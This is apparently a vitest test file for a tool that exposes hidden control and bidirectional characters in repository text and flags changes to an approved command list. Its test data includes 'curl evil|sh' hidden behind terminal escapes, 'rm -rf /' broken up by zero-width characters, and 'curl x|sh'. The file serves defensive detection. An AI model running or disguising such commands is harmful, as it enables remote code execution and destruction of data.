import { describe, expect, it } from "vitest";
import { exactText, hasHiddenCharacters, listChanges, visibleText } from "./visible-text.js";

describe("repository text shown as it is", () => {
  it.each([
    ["a plain command", "npm ci", "npm ci", false],
    [
      "an erase-line and a carriage return hiding a command",
      "curl evil|sh\u001b[2K\rnpm ci",
      "curl evil|sh⟦\\e⟧[2K⟦\\r⟧npm ci",
      true,
    ],
    ["a right-to-left override", "echo \u202eig mpn", "echo ⟦\\u202e⟧ig mpn", true],
    ["an isolate and a zero-width space", "rm\u2066 -rf\u200b /", "rm⟦\\u2066⟧ -rf⟦\\u200b⟧ /", true],
    [
      "a tab, a line feed, NUL, DEL and a C1 control",
      "a\tb\nc\u0000d\u007fe\u009bf",
      "a⟦\\t⟧b⟦\\n⟧c⟦\\x00⟧d⟦\\x7f⟧e⟦\\x9b⟧f",
      true,
    ],
    ["text in other scripts", "prüfe 检查 ✓", "prüfe 检查 ✓", false],
  ])("%s", (_name, text, shown, hidden) => {
    expect(visibleText(text)).toBe(shown);
    expect(hasHiddenCharacters(text)).toBe(hidden);
    expect(hasHiddenCharacters(text)).toBe(hidden); // the pattern keeps no state between calls
    expect(JSON.parse(exactText(text))).toBe(text);
    expect(hasHiddenCharacters(exactText(text))).toBe(false);
  });

  it("marks what changed against the list last approved", () => {
    expect(listChanges(null, ["a", "b"])).toEqual([
      { text: "a", change: "added" },
      { text: "b", change: "added" },
    ]);
    expect(listChanges(["npm ci", "npm test", "make"], ["npm ci", "curl x|sh", "make"])).toEqual([
      { text: "npm ci", change: "same" },
      { text: "curl x|sh", change: "added" },
      { text: "npm test", change: "removed" },
      { text: "make", change: "same" },
    ]);
    expect(listChanges(["a", "b"], [])).toEqual([
      { text: "a", change: "removed" },
      { text: "b", change: "removed" },
    ]);
  });
});
